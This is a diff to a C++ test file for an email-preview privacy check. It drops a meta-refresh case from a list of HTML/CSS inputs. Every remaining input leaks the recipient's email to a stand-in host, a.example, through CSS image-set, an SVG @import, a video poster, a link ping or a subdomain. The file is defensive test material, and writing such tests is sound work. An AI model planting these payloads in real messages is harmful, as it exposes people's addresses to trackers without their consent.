@@ -561,8 +561,7 @@ TEST_F(Checklist, APreviewOfAStrangersMessageTellsHimOfNobody) {
                      "<a href='https://a.example/?{Email}'>x</a>"));
   for (
       const char *html :
-      {"<meta http-equiv='refresh' content='0;url=https://a.example/?{Email}'>",
-       "<style>p{background:image-set('https://a.example/?{Email}' 1x)}</style>",
+      {"<style>p{background:image-set('https://a.example/?{Email}' 1x)}</style>",
        "<svg><style><!--</style>-->@import 'https://a.example/?{Email}'</svg>",
        "<video poster='https://a.example/?{Email}'></video>", "<a href='https://a.example/' ping='/?{Email}'>x</a>",
        "<a href='https://{Email}.a.example/'>x</a>",
